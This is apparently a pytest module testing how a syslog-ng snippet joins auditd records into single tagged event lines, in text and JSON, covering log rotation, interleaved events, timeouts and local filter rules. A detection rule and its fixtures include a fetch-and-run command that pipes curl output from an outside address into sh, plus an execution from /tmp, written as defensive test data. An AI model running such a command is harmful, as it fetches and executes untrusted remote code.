"""The package's snippet in a real syslog-ng joins the records of one audit event into one tagged
message, and the events log tells what happened, in either format.

The records are written to the audit log as auditd writes them (one line a record, RAW or
ENRICHED); the events come from the packaged catalogue and a local settings directory.
"""

from __future__ import annotations

import json
import re
from collections import Counter
from dataclasses import dataclass, field
from pathlib import Path
from typing import Any

import pytest

from support.snippet_daemon import SnippetDaemon
from support.syslog_ng import require_syslog_ng

require_syslog_ng()

NAMES = "\x1d"  # where auditd's ENRICHED format starts the names it resolved
TIME = "1766570000.101"  # a day before the test runs: the line keeps the record's own time
ISODATE = "2025-12-24T09:53:20+00:00"
TIMEOUT = 3

LOCAL_EVENTS = """\
[etc-local-write]
enabled = true
message-type = "audit"
message-group-values = "etc-local"
message-syslog-facility = "authpriv"
message-syslog-priority = "notice"
exclude-values = { ".auditd.path.1.name" = "/etc/motd" }

[fetch-and-run]
enabled = true
message-type = "audit"
message-group-values = "exec-cmd"
message-syslog-facility = "authpriv"
message-syslog-priority = "alert"
filter-regular-expressions = { ".auditd.execve.args" = '^sh -c curl .*\\| *sh$' }

[audit-rules-changed]
enabled = true
message-type = "audit"
message-group-values = "audit-config"
message-syslog-facility = "authpriv"
message-syslog-priority = "notice"
filter-values = { ".auditd.type" = "CONFIG_CHANGE" }

[joined]
enabled = true
message-type = "audit"
message-group-values = "joined"
message-syslog-facility = "local0"
message-syslog-priority = "info"
"""

SYSCALL_NAMES = ('AUID="alice" UID="{uid}" GID="{uid}" EUID="{uid}" SUID="{uid}" FSUID="{uid}" EGID="{uid}" '
                 'SGID="{uid}" FSGID="{uid}"')


def hex_of(*words: str) -> str:
    return "\0".join(words).encode().hex().upper()


@dataclass
class Case:
    """One event: its SYSCALL record's fields, its other records, and what the events log says."""

    event: str
    facility: str
    level: str
    syscall: str  # the number, and the name ENRICHED gives it
    syscall_name: str
    exe: str
    key: str
    paths: list[tuple[str, str]]
    cwd: str
    argv: list[str]
    arch: tuple[str, str] = ("c000003e", "x86_64")
    uid: tuple[str, str] = ("0", "root")
    execve: bool = False
    success: str = "yes"
    exit: str = "3"
    extra: dict[str, str] = field(default_factory=dict)

    def syscall_record(self, serial: int, enriched: bool) -> str:
        comm = self.exe.rsplit("/", 1)[1]
        record = (f"type=SYSCALL msg=audit({TIME}:{serial}): arch={self.arch[0]} syscall={self.syscall} "
                  f"success={self.success} exit={self.exit} a0=ffffff9c a1=7ffd1c2e3a10 a2=941 a3=1b6 "
                  f"items={len(self.paths)} ppid=4200 pid=4242 auid=1000 uid={self.uid[0]} gid={self.uid[0]} "
                  f"euid={self.uid[0]} suid={self.uid[0]} fsuid={self.uid[0]} egid={self.uid[0]} sgid={self.uid[0]} "
                  f"fsgid={self.uid[0]} tty=pts0 ses=3 comm=\"{comm}\" exe=\"{self.exe}\" subj=unconfined "
                  f"key=\"{self.key}\"")
        if enriched:
            record += (f"{NAMES}ARCH={self.arch[1]} SYSCALL={self.syscall_name} "
                       + SYSCALL_NAMES.format(uid=self.uid[1]))
        return record

    def records(self, serial: int, enriched: bool) -> list[str]:
        stamp = f"msg=audit({TIME}:{serial}):"
        records = [self.syscall_record(serial, enriched)]
        if self.execve:
            args = " ".join(f"a{n}={hex_of(arg) if ' ' in arg else chr(34) + arg + chr(34)}"
                            for n, arg in enumerate(self.argv))
            records.append(f"type=EXECVE {stamp} argc={len(self.argv)} {args}")
        records.append(f'type=CWD {stamp} cwd="{self.cwd}"')
        for item, (name, nametype) in enumerate(self.paths):
            path = (f'type=PATH {stamp} item={item} name="{name}" inode={131000 + item} dev=08:01 mode=0100644 '
                    f"ouid=0 ogid=0 rdev=00:00 nametype={nametype} cap_fp=0 cap_fi=0 cap_fe=0 cap_fver=0 cap_frootid=0")
            records.append(path + (f'{NAMES}OUID="root" OGID="root"' if enriched else ""))
        records.append(f"type=PROCTITLE {stamp} proctitle={hex_of(*self.argv)}")
        return records

    def text(self, serial: int, enriched: bool) -> str:
        """The line of the events log after the host."""
        def named(value: str, name: str) -> str:
            return f"{value}({name})" if enriched else value
        paths = "".join(f' path="{name}"({nametype})' for name, nametype in self.paths[:5])
        return (f"{self.event} {self.facility}.{self.level} SYSCALL audit({TIME}:{serial}) "
                f"syscall={self.syscall_name if enriched else self.syscall} success={self.success} exit={self.exit} "
                f"uid={named(self.uid[0], self.uid[1])} auid={named('1000', 'alice')} exe=\"{self.exe}\" "
                f"cwd=\"{self.cwd}\"{paths} command=\"{' '.join(self.argv)}\" key=\"{self.key}\"")

    def json(self, serial: int, enriched: bool) -> dict[str, Any]:
        found: dict[str, Any] = {
            "time": ISODATE, "event": self.event, "facility": self.facility, "level": self.level,
            "type": "SYSCALL", "serial": str(serial), "key": self.key, "syscall": self.syscall, "arch": self.arch[0],
            "success": self.success, "exit": self.exit, "uid": self.uid[0], "auid": "1000", "pid": "4242",
            "ppid": "4200", "ses": "3", "tty": "pts0", "comm": self.exe.rsplit("/", 1)[1], "exe": self.exe,
            "cwd": self.cwd, "command": " ".join(self.argv), "proctitle": " ".join(self.argv),
            "paths": {str(item): {"name": name, "nametype": nametype} for item, (name, nametype) in enumerate(self.paths[:5])},
            "message": self.syscall_record(serial, enriched),
        }
        if enriched:
            found.update(syscall_name=self.syscall_name, arch_name=self.arch[1], uid_name=self.uid[1], auid_name="alice")
        return found


CASES = {
    "touch /etc/x": Case("etc-write", "authpriv", "warning", "257", "openat", "/usr/bin/touch", "etc-write",
                         [("/etc/", "PARENT"), ("/etc/x", "CREATE")], "/root", ["touch", "/etc/x"]),
    # useradd writes /etc/passwd+ and renames it over /etc/passwd.
    "useradd": Case("identity-change", "authpriv", "crit", "82", "rename", "/usr/sbin/useradd", "identity",
                    [("/etc/", "PARENT"), ("/etc/", "PARENT"), ("/etc/passwd+", "DELETE"), ("/etc/passwd", "DELETE"),
                     ("/etc/passwd", "CREATE")], "/root", ["useradd", "-m", "bob"], exit="0"),
    "run from /tmp": Case("exec-from-tmp", "authpriv", "crit", "59", "execve", "/tmp/payload", "exec-tmp",
                          [("/tmp/payload", "NORMAL"), ("/lib64/ld-linux-x86-64.so.2", "NORMAL")], "/home/alice",
                          ["/tmp/payload", "--greet", "hello world"], uid=("1000", "alice"), execve=True, exit="0"),
    # open(2) through the 32-bit interface, read as the 64-bit call of the same effect.
    "32-bit open": Case("etc-write", "authpriv", "warning",
                        "5", "open", "/usr/local/bin/legacy32", "etc-write",
                        [("/etc/", "PARENT"), ("/etc/legacy.conf", "CREATE")], "/root", ["legacy32", "--save"],
                        arch=("40000003", "i386")),
}
VARIANTS = {(name, enriched): 300 + 10 * n + enriched for n, (name, enriched) in
            enumerate((name, enriched) for name in CASES for enriched in (False, True))}

# Local events on the joined fields: (serial, case) and whether it is tagged.
LOCAL_CASES: dict[int, tuple[Case, bool]] = {
    401: (Case("etc-local-write", "authpriv", "notice", "257", "openat", "/usr/bin/touch", "etc-local",
               [("/etc/", "PARENT"), ("/etc/x", "CREATE")], "/root", ["touch", "/etc/x"]), True),
    402: (Case("etc-local-write", "authpriv", "notice", "257", "openat", "/usr/bin/touch", "etc-local",
               [("/etc/", "PARENT"), ("/etc/motd", "CREATE")], "/root", ["touch", "/etc/motd"]), False),
    403: (Case("fetch-and-run", "authpriv", "alert", "59", "execve", "/usr/bin/dash", "exec-cmd",
               [("/bin/sh", "NORMAL")], "/root", ["sh", "-c", "curl http://192.0.2.7/x | sh"], execve=True), True),
    404: (Case("fetch-and-run", "authpriv", "alert", "59", "execve", "/usr/bin/dash", "exec-cmd",
               [("/bin/sh", "NORMAL")], "/root", ["sh", "-c", "curl -o /tmp/x http://192.0.2.7/x"], execve=True), False),
}
INTERLEAVED = range(501, 505)
ROTATED = 511
HELD = 521  # its PROCTITLE never comes
LONE = 531  # a CONFIG_CHANGE record comes alone
SENTINEL = 599
LINE = re.compile(r"^(\S+) (\S+) (.*)$")
SERIAL = re.compile(r" audit\([0-9.]+:([0-9]+)\)")


def joined(serial: int) -> Case:
    return Case("joined", "local0", "info", "257", "openat", "/usr/bin/cp", "joined",
                [("/srv/", "PARENT"), (f"/srv/{serial}", "CREATE")], f"/work/{serial}", ["cp", "a", f"/srv/{serial}"])


def interleave(events: list[list[str]]) -> list[str]:
    """The records of several events as several CPUs write them: one of each in turn."""
    return [event[n] for n in range(max(map(len, events))) for event in events if n < len(event)]


@dataclass
class Run:
    format: str
    at_sentinel: list[str]  # the events log when the last event had arrived
    lines: list[str]  # and once the held event had left

    def by_serial(self, lines: list[str] | None = None) -> dict[int, list[str]]:
        found: dict[int, list[str]] = {}
        for line in self.lines if lines is None else lines:
            if self.format == "json":
                serial = int(json.loads(line)["serial"])
            else:
                match = SERIAL.search(line)
                assert match, line
                serial = int(match[1])
            found.setdefault(serial, []).append(line)
        return found


@pytest.fixture(scope="module", params=["text", "json"])
def run(request: pytest.FixtureRequest, tmp_path_factory: pytest.TempPathFactory) -> Run:
    daemon = SnippetDaemon(tmp_path_factory.mktemp(f"audit-join-{request.param}"),
                           f"events-log-format('{request.param}') audit-event-timeout({TIMEOUT})", LOCAL_EVENTS)
    daemon.start()
    try:
        records = [record for (name, enriched), serial in VARIANTS.items()
                   for record in CASES[name].records(serial, enriched)]
        records += [record for serial, (case, _) in LOCAL_CASES.items() for record in case.records(serial, False)]
        records += interleave([joined(serial).records(serial, serial % 2 == 0) for serial in INTERLEAVED])
        held = joined(HELD).records(HELD, False)
        rotated = joined(ROTATED).records(ROTATED, True)
        records += held[:-1] + rotated[:2]
        records.append(f"type=CONFIG_CHANGE msg=audit({TIME}:{LONE}): auid=1000 ses=3 subj=unconfined "
                       f'op=add_rule key="audit-config" list=4 res=1{NAMES}AUID="alice"')
        daemon.append(records)
        # auditd rotates its log between two records of an event.
        daemon.wait_for(lambda: daemon.audit_log.stat().st_size > 0 and daemon.lines() != [], "the first lines")
        daemon.rotate()
        daemon.append(rotated[2:] + joined(SENTINEL).records(SENTINEL, False))
        sentinel = f":{SENTINEL})" if request.param == "text" else f'"serial":"{SENTINEL}"'
        daemon.wait_for(lambda: any(sentinel in line for line in daemon.lines()), "the last event")
        at_sentinel = daemon.lines()
        held_out = f":{HELD})" if request.param == "text" else f'"serial":"{HELD}"'
        daemon.wait_for(lambda: any(held_out in line for line in daemon.lines()), "the held event")
        return Run(request.param, at_sentinel, daemon.lines())
    finally:
        daemon.stop()


def answer(run: Run, serial: int) -> str | dict[str, Any]:
    """The one line of the events log for ``serial``, without its host."""
    lines = run.by_serial().get(serial, [])
    assert len(lines) == 1, lines
    if run.format == "json":
        found: dict[str, Any] = json.loads(lines[0])
        del found["host"]
        return found
    match = LINE.match(lines[0])
    assert match, lines
    assert match[1] == ISODATE
    return match[3]


@pytest.mark.parametrize(("name", "enriched"), list(VARIANTS), ids=[f"{n}-{'enriched' if e else 'raw'}" for n, e in VARIANTS])
def test_an_event_is_one_line_telling_what_happened(run: Run, name: str, enriched: bool) -> None:
    case, serial = CASES[name], VARIANTS[name, enriched]
    expected = case.json(serial, enriched) if run.format == "json" else case.text(serial, enriched)
    assert answer(run, serial) == expected


def test_events_filter_on_the_joined_fields(run: Run) -> None:
    tagged = {serial for serial in run.by_serial() if serial in LOCAL_CASES}
    assert tagged == {serial for serial, (_, tags) in LOCAL_CASES.items() if tags}
    for serial in tagged:
        case = LOCAL_CASES[serial][0]
        assert answer(run, serial) == (case.json(serial, False) if run.format == "json" else case.text(serial, False))


@pytest.mark.parametrize("serial", [*INTERLEAVED, ROTATED, SENTINEL])
def test_interleaved_and_rotated_events_are_joined_with_their_own_records(run: Run, serial: int) -> None:
    case = joined(serial)
    enriched = serial == ROTATED or (serial in INTERLEAVED and serial % 2 == 0)
    assert answer(run, serial) == (case.json(serial, enriched) if run.format == "json" else case.text(serial, enriched))


def test_an_event_whose_last_record_never_comes_leaves_after_the_timeout(run: Run) -> None:
    assert HELD not in run.by_serial(run.at_sentinel)
    found = answer(run, HELD)
    case = joined(HELD)
    if run.format == "json":
        expected = case.json(HELD, False)
        del expected["proctitle"], expected["command"]
        assert found == expected
    else:
        assert found == case.text(HELD, False).replace(f' command="cp a /srv/{HELD}"', "")


def test_a_record_that_comes_alone_passes_at_once(run: Run) -> None:
    assert LONE in run.by_serial(run.at_sentinel)
    found = answer(run, LONE)
    if run.format == "json":
        assert found == {"time": ISODATE, "event": "audit-rules-changed", "facility": "authpriv", "level": "notice",
                         "type": "CONFIG_CHANGE", "serial": str(LONE), "key": "audit-config", "auid": "1000",
                         "auid_name": "alice", "ses": "3",
                         "message": f"type=CONFIG_CHANGE msg=audit({TIME}:{LONE}): auid=1000 ses=3 subj=unconfined "
                                    f'op=add_rule key="audit-config" list=4 res=1{NAMES}AUID="alice"'}
    else:
        assert found == (f"audit-rules-changed authpriv.notice CONFIG_CHANGE audit({TIME}:{LONE}) auid=1000(alice) "
                         f'key="audit-config" auid=1000 ses=3 subj=unconfined op=add_rule key="audit-config" list=4 res=1')


def test_no_event_is_tagged_twice(run: Run) -> None:
    counts = Counter(serial for serial, lines in run.by_serial().items() for _ in lines)
    assert [serial for serial, count in counts.items() if count > 1] == []
    expected = {*VARIANTS.values(), *(s for s, (_, tags) in LOCAL_CASES.items() if tags), *INTERLEAVED, ROTATED,
                HELD, LONE, SENTINEL}
    assert set(counts) == expected
